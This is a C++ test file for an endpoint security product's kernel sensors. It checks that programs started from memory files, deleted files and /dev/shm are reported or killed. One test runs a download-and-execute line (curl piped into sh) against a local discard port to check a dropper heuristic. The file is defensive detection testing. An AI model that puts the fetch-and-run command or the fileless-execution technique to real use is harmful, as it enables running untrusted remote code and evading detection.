// The sensors against the running kernel: a child of this test runs a copy
// of sleep from a memory file. The programs see the whole machine, so kills
// are limited to this process's descendants and events of other processes
// are left out of every check.
#include <fcntl.h>
#include <signal.h>
#include <sys/mman.h>
#include <sys/sendfile.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <map>
#include <thread>

#include "sensors_fixture.hpp"
#include "vorlandmere/base/proc.hpp"
#include "vorlandmere/core/engine.hpp"
#include "vorlandmere/sensors/start.hpp"
#include "vorlandmere/service/testing/service_fixture.hpp"

extern char** environ;

namespace vorlandmere::sensors {
namespace {

using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;

// A child running a copy of sleep from a memory file called `name`; the
// copy is made here, so the child only calls fexecve.
pid_t run_from_memfd(const char* name) {
    int fd = ::memfd_create(name, MFD_CLOEXEC);
    if (fd < 0) return -1;
    int src = ::open("/bin/sleep", O_RDONLY | O_CLOEXEC);
    struct stat st {};
    if (src < 0 || ::fstat(src, &st) != 0) return -1;
    off_t off = 0;
    while (off < st.st_size)
        if (::sendfile(fd, src, &off, static_cast<std::size_t>(st.st_size - off)) <= 0) return -1;
    ::close(src);
    char arg0[] = "sleep", arg1[] = "30";
    char* argv[] = {arg0, arg1, nullptr};
    pid_t pid = ::fork();
    if (pid == 0) {
        ::fexecve(fd, argv, environ);
        ::_exit(127);
    }
    ::close(fd);
    return pid;
}

// The child's wait status, or nothing when it still runs after `limit`.
std::optional<int> wait_for(pid_t pid, std::chrono::milliseconds limit) {
    const auto end = Clock::now() + limit;
    for (;;) {
        int status = 0;
        pid_t r = ::waitpid(pid, &status, WNOHANG);
        if (r == pid) return status;
        if (Clock::now() >= end) return std::nullopt;
        std::this_thread::sleep_for(10ms);
    }
}

void end_child(pid_t pid) {
    ::kill(pid, SIGKILL);
    ::waitpid(pid, nullptr, 0);
}

bool runs_memfd(pid_t pid, const std::string& name) {
    auto link = read_link("/proc/" + std::to_string(pid) + "/exe");
    return link && *link == "/memfd:" + name + " (deleted)";
}

std::vector<nlohmann::json> events_of(const testenv::LocalState& local, pid_t pid) {
    std::vector<nlohmann::json> out;
    for (auto& ev : local.events())
        if (ev.contains("pid") && ev["pid"] == pid) out.push_back(ev);
    return out;
}

void wait_running(pid_t pid, const std::string& name) {
    const auto end = Clock::now() + 5s;
    while (!runs_memfd(pid, name) && Clock::now() < end) std::this_thread::sleep_for(5ms);
}

std::unique_ptr<SensorsInstance> start_exec_sensor(testenv::LocalState& local) {
    StartSetup setup;
    setup.policy.may_kill = testenv::descends_from_us;
    return sensors_start(local.state, std::move(setup));
}

void exec_only(config::Sensors& s) {
    s.monitor_modules = s.monitor_ptrace = s.monitor_pipes = s.monitor_inline = false;
}

TEST(SensorsKernel, ProgramFromMemoryFileIsKilled) {
    SKIP_WITHOUT_KERNEL();
    testenv::LocalState local([](config::Sensors& s) {
        exec_only(s);
        s.enforce = true;
    });
    auto instance = start_exec_sensor(local);
    ASSERT_TRUE(instance->running());

    // An identical copy of an installed program under its own name: quiet.
    const pid_t quiet = run_from_memfd("sleep");
    ASSERT_GT(quiet, 0);
    wait_running(quiet, "sleep");
    const pid_t payload = run_from_memfd("payload");
    ASSERT_GT(payload, 0);
    const auto status = wait_for(payload, 15s);
    if (!status) end_child(payload);
    ASSERT_TRUE(status.has_value()) << "not killed";
    EXPECT_TRUE(WIFSIGNALED(*status));
    EXPECT_EQ(WTERMSIG(*status), SIGKILL);
    // Events arrive in order: the quiet one was judged before the payload.
    EXPECT_FALSE(wait_for(quiet, 0ms).has_value());
    end_child(quiet);
    sensors_stop(std::move(instance));

    const auto evs = events_of(local, payload);
    ASSERT_EQ(evs.size(), 1u);
    EXPECT_EQ(evs[0]["source"], "sensor");
    EXPECT_EQ(evs[0]["path"], "/memfd:payload (deleted)");
    EXPECT_EQ(evs[0]["detections"][0]["name"], "Comportamiento.EjecucionSinArchivo");
    EXPECT_EQ(evs[0]["action"], "killed_process");
    EXPECT_EQ(evs[0]["killed_pid"], payload);
    EXPECT_TRUE(events_of(local, quiet).empty());
}

TEST(SensorsKernel, EnforceOffOnlyAlerts) {
    SKIP_WITHOUT_KERNEL();
    testenv::LocalState local([](config::Sensors& s) {
        exec_only(s);
        s.enforce = false;
    });
    auto instance = start_exec_sensor(local);
    ASSERT_TRUE(instance->running());
    const pid_t payload = run_from_memfd("payload");
    ASSERT_GT(payload, 0);
    const auto end = Clock::now() + 15s;
    while (events_of(local, payload).empty() && Clock::now() < end) std::this_thread::sleep_for(10ms);
    EXPECT_FALSE(wait_for(payload, 200ms).has_value()) << "the process should live";
    end_child(payload);
    sensors_stop(std::move(instance));
    const auto evs = events_of(local, payload);
    ASSERT_EQ(evs.size(), 1u);
    EXPECT_EQ(evs[0]["action"], "alerted");
    EXPECT_EQ(evs[0]["path"], "/memfd:payload (deleted)");
}

// A copy of `program` in a memory file left open across exec, so a path
// through /dev/fd or /proc names it in the child.
int memfd_copy(const char* name, const char* program) {
    int fd = ::memfd_create(name, 0);
    int src = ::open(program, O_RDONLY | O_CLOEXEC);
    struct stat st {};
    if (fd < 0 || src < 0 || ::fstat(src, &st) != 0) return -1;
    off_t off = 0;
    while (off < st.st_size)
        if (::sendfile(fd, src, &off, static_cast<std::size_t>(st.st_size - off)) <= 0) return -1;
    ::close(src);
    return fd;
}

// A child that starts `path` from the folder `dir` (or this one).
pid_t start_at(const std::string& path, const std::string& dir = {}) {
    pid_t pid = ::fork();
    if (pid == 0) {
        if (!dir.empty() && ::chdir(dir.c_str()) != 0) ::_exit(126);
        char arg0[] = "x";
        char* argv[] = {arg0, nullptr};
        ::execve(path.c_str(), argv, environ);
        ::_exit(127);
    }
    return pid;
}

// Short-lived programs (copies of true) started from a memory file, from a
// deleted file in /tmp and from /dev/shm, in every spelling of the path:
// each start is reported, though the process has gone before the policy
// reads anything of it. Monitor mode; installed programs stay quiet.
TEST(SensorsKernel, EveryStartFormOfAFilelessProgramIsReported) {
    SKIP_WITHOUT_KERNEL();
    testenv::LocalState local([](config::Sensors& s) {
        exec_only(s);
        s.enforce = false;
        s.flag_temp_exec = false;
    });
    char tmp_template[] = "/tmp/vl-fileless-XXXXXX";
    char shm_template[] = "/dev/shm/vl-fileless-XXXXXX";
    ASSERT_NE(::mkdtemp(tmp_template), nullptr);
    ASSERT_NE(::mkdtemp(shm_template), nullptr);
    const std::string tmp = tmp_template, shm = shm_template;
    std::filesystem::copy_file("/bin/true", tmp + "/gone");
    std::filesystem::copy_file("/bin/true", tmp + "/kept");
    std::filesystem::copy_file("/bin/true", shm + "/x");
    for (const auto& f : {tmp + "/gone", tmp + "/kept", shm + "/x"}) ::chmod(f.c_str(), 0700);
    const int deleted = ::open((tmp + "/gone").c_str(), O_RDONLY);
    ASSERT_GE(deleted, 0);
    ::unlink((tmp + "/gone").c_str());
    const int memfd = memfd_copy("payload", "/bin/true");
    ASSERT_GE(memfd, 0);
    const std::string m = std::to_string(memfd), d = std::to_string(deleted);
    const std::string shm_name = shm.substr(shm.rfind('/') + 1);

    struct Form {
        std::string path, dir;
        bool reported;
    };
    const std::vector<Form> forms = {
        {"/dev/fd/" + m, "", true},
        {"/dev//fd/" + m, "", true},
        {"//proc/self/fd/" + m, "", true},
        {"/dev/./fd/" + m, "", true},
        {"/proc/self/fd/" + m, "", true},
        {"/dev/fd/" + d, "", true},
        {"//proc/self/fd/" + d, "", true},
        {"./x", shm, true},
        {"/dev//shm/" + shm_name + "/x", "", true},
        {shm + "/x", "", true},
        {"/bin/true", "", false},
        {"/usr/bin//true", "", false},
        {"./kept", tmp, false},  // in /tmp, but still there and not flagged
    };
    auto instance = start_exec_sensor(local);
    ASSERT_TRUE(instance->running());
    constexpr int kRuns = 20;
    std::map<pid_t, std::size_t> form_of;
    for (int run = 0; run < kRuns; ++run)
        for (std::size_t i = 0; i < forms.size(); ++i) {
            const pid_t pid = start_at(forms[i].path, forms[i].dir);
            ASSERT_GT(pid, 0);
            int status = 0;
            ASSERT_EQ(::waitpid(pid, &status, 0), pid);
            ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << forms[i].path << " did not run";
            form_of[pid] = i;
        }
    const auto reported_pids = [&] {
        std::map<pid_t, int> n;
        for (auto& ev : local.events())
            if (ev.contains("pid") && form_of.count(ev["pid"].get<pid_t>())) {
                EXPECT_EQ(ev["detections"][0]["name"], "Comportamiento.EjecucionSinArchivo");
                ++n[ev["pid"].get<pid_t>()];
            }
        return n;
    };
    std::size_t expected = 0;
    for (const auto& f : forms) expected += f.reported ? kRuns : 0;
    const auto end = Clock::now() + 30s;
    while (reported_pids().size() < expected && Clock::now() < end) std::this_thread::sleep_for(20ms);
    std::this_thread::sleep_for(300ms);  // room for a wrong report
    sensors_stop(std::move(instance));
    ::close(memfd);
    ::close(deleted);
    std::filesystem::remove_all(tmp);
    std::filesystem::remove_all(shm);

    const auto n = reported_pids();
    std::vector<int> per_form(forms.size(), 0);
    for (const auto& [pid, count] : n) {
        EXPECT_EQ(count, 1) << forms[form_of[pid]].path;
        ++per_form[form_of[pid]];
    }
    for (std::size_t i = 0; i < forms.size(); ++i)
        EXPECT_EQ(per_form[i], forms[i].reported ? kRuns : 0) << forms[i].path << " (from " << forms[i].dir << ")";
}

// The service itself, in monitor mode (sensors see the whole machine, so a
// service never kills in a test): the hooks are wired, the sensors run and
// a program from a memory file is alerted.
TEST(SensorsKernel, RunningServiceInMonitorMode) {
    SKIP_WITHOUT_KERNEL();
    namespace st = service::testing;
    st::Sandbox sandbox;
    st::ConfigOverrides o;
    o["engine"].push_back("allow_unsigned_signatures = true");
    o["sensors"] = {"enabled = true",         "enforce = false",       "monitor_modules = false",
                    "monitor_ptrace = false", "monitor_pipes = false", "monitor_inline = false"};
    const std::string config = st::write_test_config(sandbox.root(), o);
    st::NotifyReceiver rx(sandbox / "notify");
    ASSERT_TRUE(rx.bound());
    st::ServiceOptions opts;
    opts.args = {"--config", config};
    opts.env.push_back("NOTIFY_SOCKET=" + rx.address());
    st::ServiceProcess svc(VORLANDMERE_DOVA, opts, sandbox.root());
    ASSERT_EQ(rx.receive(20000).value_or("<none>"), "READY=1") << svc.err();
    const std::string active = i18n::tr(i18n::Lang::Es, "svc.sens.active");
    // The log is written by its own thread, so the line may trail READY=1.
    st::wait_until([&] { return !st::lines_with(svc.err(), active).empty(); }, 10s);
    const auto lines = st::lines_with(svc.err(), active);
    ASSERT_EQ(lines.size(), 1u) << svc.err();
    EXPECT_EQ(lines[0], " INFO " + active + " exec=true modulos=false ptrace=false enforce=false");

    const pid_t payload = run_from_memfd("payload");
    ASSERT_GT(payload, 0);
    const std::string events = sandbox / "log/events.jsonl";
    auto mine = [&] {
        std::vector<nlohmann::json> out;
        if (::access(events.c_str(), F_OK) != 0) return out;
        const std::string text = vorlandmere::testing::read_file(events);
        for (const auto& line : st::lines_with(text, "\"pid\":" + std::to_string(payload)))
            if (auto ev = nlohmann::json::parse(line); ev["pid"] == payload) out.push_back(std::move(ev));
        return out;
    };
    st::wait_until([&] { return !mine().empty(); }, 15s);
    EXPECT_FALSE(wait_for(payload, 200ms).has_value()) << "the process should live";
    end_child(payload);
    svc.signal(SIGTERM);
    EXPECT_EQ(rx.receive(20000).value_or("<none>"), "STOPPING=1");
    EXPECT_EQ(svc.wait(10), 0) << svc.err();
    const auto evs = mine();
    ASSERT_EQ(evs.size(), 1u) << svc.err();
    EXPECT_EQ(evs[0]["source"], "sensor");
    EXPECT_EQ(evs[0]["path"], "/memfd:payload (deleted)");
    EXPECT_EQ(evs[0]["action"], "alerted");
}

// Inline code in the running kernel: a child of this test runs bash -c with
// a download piped into sh (to the discard port, so nothing comes of it).
// The finding is suspicious and no agent launched bash: reported once, and
// bash ends by itself even with enforce on.
TEST(SensorsKernel, InlineCodeOfAChildIsReported) {
    SKIP_WITHOUT_KERNEL();
    SKIP_UNDER_A_CODING_AGENT();
    testenv::LocalState local([](config::Sensors& s) {
        s.monitor_modules = s.monitor_ptrace = s.monitor_pipes = false;
        s.monitor_inline = true;
        s.enforce = true;
    });
    vorlandmere::testing::TempDir dirs;
    config::Engine settings;
    settings.signatures_dir = dirs.path();
    settings.local_rules_dir = dirs.path();
    auto engine = core::load_engine(settings);
    ASSERT_TRUE(engine.is_ok());
    local.state->engine.store(std::make_shared<const core::ScanEngine>(std::move(*engine)));
    auto instance = start_exec_sensor(local);
    ASSERT_TRUE(instance->running());

    const std::string code = "curl -s http://127.0.0.1:9/x | sh";
    const pid_t bash = ::fork();
    if (bash == 0) {
        char arg0[] = "bash", arg1[] = "-c";
        char* argv[] = {arg0, arg1, const_cast<char*>(code.c_str()), nullptr};
        ::execve("/bin/bash", argv, environ);
        ::_exit(127);
    }
    ASSERT_GT(bash, 0);
    const auto status = wait_for(bash, 15s);
    if (!status) end_child(bash);
    ASSERT_TRUE(status.has_value());
    EXPECT_TRUE(WIFEXITED(*status)) << "bash was killed";
    const auto end = Clock::now() + 15s;
    while (events_of(local, bash).empty() && Clock::now() < end) std::this_thread::sleep_for(10ms);
    std::this_thread::sleep_for(200ms);  // room for a second, wrong, report
    sensors_stop(std::move(instance));

    const auto evs = events_of(local, bash);
    ASSERT_EQ(evs.size(), 1u);
    EXPECT_EQ(evs[0]["path"], i18n::tr_args(i18n::detect_language(), "svc.sens.inline_code",
                                            {{"prog", "bash"}, {"pid", std::to_string(bash)}, {"agent", ""}, {"code", code}}));
    if (i18n::detect_language() == i18n::Lang::Es) {
        EXPECT_EQ(evs[0]["path"], "código en línea de bash (pid " + std::to_string(bash) + "): " + code);
    }
    EXPECT_EQ(evs[0]["exe"], "bash -c " + code);
    EXPECT_EQ(evs[0]["detections"][0]["name"], "Heuristic.Script.Dropper.DownloadExec");
    EXPECT_EQ(evs[0]["action"], "alerted");
}

}  // namespace
}  // namespace vorlandmere::sensors
